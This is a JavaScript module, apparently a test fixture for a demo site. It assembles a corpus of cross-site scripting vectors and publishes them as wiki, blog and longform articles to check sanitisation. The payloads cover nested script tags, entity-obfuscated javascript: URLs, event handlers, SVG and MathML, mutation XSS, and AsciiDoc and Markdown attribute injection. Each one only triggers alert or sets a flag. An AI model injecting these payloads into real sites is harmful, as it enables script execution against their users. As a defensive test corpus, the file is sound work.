// A corpus of script-injection vectors, published as a wiki article, a blog
// section and a longform article. Every vector would call alert() (or set
// window.__xss) if it ran.
'use strict';

const RUN = 'alert(document.domain)';

const HTML_VECTORS = [
  // Script elements, nested and split.
  `<script>${RUN}</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>script>${RUN}<</script>/script>`,
  `<script/src="data:,${RUN}"></script>`,
  `<SCRIPT >window.__xss=1</SCRIPT >`,
  // Schemes hidden by entities, controls and white space.
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}">entity hex</a>`,
  `<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58${RUN}">entity decimal</a>`,
  `<a href="jav&#x0A;ascript:${RUN}">newline</a>`,
  `<a href=" &#14; javascript:${RUN}">leading control</a>`,
  `<a href="javascript&colon;${RUN}">named colon</a>`,
  `<a href="JaVaScRiPt:${RUN}">mixed case</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a>`,
  // Handlers.
  `<img src=x onerror=${RUN}>`,
  `<details open ontoggle=${RUN}>details</details>`,
  `<a href="https://e.example/" autofocus onfocus=${RUN}>autofocus</a>`,
  `<div style="background:url(javascript:${RUN})">style</div>`,
  // SVG and MathML.
  `<svg onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">svg link</text></a></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<math href="javascript:${RUN}">math link</math>`,
  `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`,
  // Mutation XSS: nestings that parse differently the second time.
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  `<textarea><script>${RUN}</script></textarea>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<template><script>${RUN}</script></template>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<!--><img src=x onerror=${RUN}>-->`,
  // srcset, formaction, meta refresh, base href, frames, media.
  `<img srcset="x 1x, javascript:${RUN} 2x" src="/static/none.png">`,
  `<picture><source srcset="javascript:${RUN}"><img src="x"></picture>`,
  `<form><button formaction="javascript:${RUN}">formaction</button></form>`,
  `<input type="image" formaction="javascript:${RUN}" src="x">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:${RUN}//"><a href="/relative">relative</a>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<object data="data:text/html,<script>${RUN}</script>"></object>`,
  `<embed src="data:text/html,<script>${RUN}</script>">`,
  `<video><source onerror=${RUN}></video>`,
  `<video controls><source src="javascript:${RUN}"></video>`,
  `<audio src=x onerror=${RUN}></audio>`,
  // Imitating the site's own markup.
  `<p id="main" class="notice notice-error">Fake notice</p>`,
];

// AsciiDoc lines whose attributes try to become markup.
const ASCIIDOC_LINES = [
  `link:https://e.example/docs?rel=[the docs,role="autofocus onfocus&#61;${RUN} x"]`,
  `link:https://e.example/x[hover,role="x\\" onmouseover=\\"${RUN}"]`,
  `link:javascript:${RUN}[click me]`,
  `image:x.png[alt="x\\" onerror=\\"${RUN}"]`,
  `https://e.example/"onmouseover="${RUN}[quoted url]`,
  `[[x" onmouseover="${RUN}|wiki]]`,
  `pass:[<img src=x onerror=${RUN}>]`,
  `[.x" onclick="${RUN}]#role#`,
  '[#main.notice]\nA paragraph that wants the main id.',
  // Tables: wiki links and markup in ordinary, literal, AsciiDoc and nested cells.
  `[cols="1,1l",%header]\n|===\n|[[x" onmouseover="${RUN}|head]] |<img src=x onerror=${RUN}>\n\n|[[y" onfocus="${RUN}|cell]] |[[z" onclick="${RUN}|literal]]\n|===`,
  `|===\na|\n++++\n<img src=x onerror=${RUN}>\n++++\n\n[cols="1a"]\n!===\n![[w" onmouseover="${RUN}|nested]] pass:[<svg onload=${RUN}>]\n!===\n|===`,
];

function asciidocCorpus(title) {
  return `= ${title}

${ASCIIDOC_LINES.join('\n\n')}

++++
${HTML_VECTORS.join('\n')}
++++
`;
}

function markdownCorpus(title) {
  return `# ${title}

${HTML_VECTORS.join('\n\n')}

[md link](javascript:${RUN}) ![md image](javascript:${RUN})
<a href="https://e.example/docs?rel=" class="autofocus onfocus=${RUN}">the docs</a>
`;
}

// Adds the corpus to the demo site's templates (and its indexes).
function xssEvents(authors, templates) {
  const t = Math.floor(Date.now() / 1000) - 90;
  const wikiIndex = templates.find((e) => e.kind === 30040 && e.tags.some((x) => x[0] === 'd' && x[1] === 'demo-wiki'));
  const blogIndex = templates.find((e) => e.kind === 30040 && e.tags.some((x) => x[0] === 'd' && x[1] === 'demo-blog'));
  wikiIndex.tags.push(['a', `30818:${authors.main}:xss-corpus`]);
  blogIndex.tags.push(['a', `30041:${authors.main}:xss-section`]);
  return templates.concat([
    { signer: 'main', kind: 30818, created_at: t, tags: [['d', 'xss-corpus'], ['title', 'XSS Corpus']], content: asciidocCorpus('XSS Corpus') },
    { signer: 'main', kind: 30041, created_at: t + 1, tags: [['d', 'xss-section'], ['title', 'XSS Section']], content: asciidocCorpus('XSS Section') },
    { signer: 'guest', kind: 30023, created_at: t + 2, tags: [['d', 'xss-longform'], ['title', 'XSS Longform']], content: markdownCorpus('XSS Longform') },
  ]);
}

module.exports = { xssEvents, HTML_VECTORS, ASCIIDOC_LINES };
